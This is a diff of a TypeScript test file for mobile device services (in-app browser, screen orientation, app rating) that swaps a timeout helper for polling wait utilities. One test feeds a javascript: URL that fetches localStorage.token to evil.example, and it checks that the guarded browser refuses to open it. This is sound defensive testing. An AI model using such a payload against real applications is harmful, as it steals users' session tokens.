@@ -17,8 +17,7 @@ import {
   DeviceScreenOrientationService,
   type ScreenOrientationPlugin,
 } from './screen-orientation.service';
-
-const settle = () => new Promise((resolve) => setTimeout(resolve, 0));
+import { drain, eventually, waitUntil } from '../testing/wait';
 
 afterEach(() => vi.restoreAllMocks());
 
@@ -41,7 +40,7 @@ describe('DeviceInAppBrowserService', () => {
     const { service, plugin, window, fire } = setUp();
 
     service.open('https://norvik.example/login', '_blank', 'location=no,hidden=yes');
-    await settle();
+    await waitUntil(() => vi.mocked(plugin.create).mock.calls.length, 'the page');
     expect(plugin.create).toHaveBeenCalledWith(
       'https://norvik.example/login',
       '_blank',
@@ -58,7 +57,7 @@ describe('DeviceInAppBrowserService', () => {
     const { service, plugin, window, fire } = setUp();
 
     service.open('https://norvik.example/', '_blank', 'location=no, hidden=yes');
-    await settle();
+    await waitUntil(() => vi.mocked(plugin.create).mock.calls.length, 'the page');
     fire('loadstop');
 
     expect(plugin.create).toHaveBeenCalledWith(
@@ -87,7 +86,7 @@ describe('DeviceInAppBrowserService', () => {
 
     expect(() => broken.open('https://norvik.example/', '_blank')).not.toThrow();
     guarded.open('javascript:fetch("//evil.example?"+localStorage.token)', '_self');
-    await settle();
+    await drain();
 
     expect(create).not.toHaveBeenCalled();
   });
@@ -189,11 +188,12 @@ describe('DeviceScreenOrientationService', () => {
     const sub = new DeviceScreenOrientationService(async () => plugin)
       .changes()
       .subscribe(() => count++);
-    await settle();
+    await waitUntil(() => listener, 'the listener');
     listener?.();
     listener?.();
     sub.unsubscribe();
-    await settle();
+    await waitUntil(() => remove.mock.calls.length, 'the removal');
+    await drain();
 
     expect(count).toBe(2);
     expect(remove).toHaveBeenCalledTimes(1);
@@ -207,7 +207,8 @@ describe('DeviceScreenOrientationService', () => {
     };
 
     new DeviceScreenOrientationService(async () => plugin).changes().subscribe().unsubscribe();
-    await settle();
+    await waitUntil(() => remove.mock.calls.length, 'the removal');
+    await drain();
 
     expect(remove).toHaveBeenCalledTimes(1);
   });
@@ -232,8 +233,7 @@ describe('DeviceAppRateService', () => {
     service.setPreferences({ usesUntilPrompt: 5 });
     service.promptForRating(false);
     release(plugin);
-    await settle();
 
-    expect(calls).toEqual(['prefs 5', 'prompt false']);
+    await eventually(() => expect(calls).toEqual(['prefs 5', 'prompt false']));
   });
 });
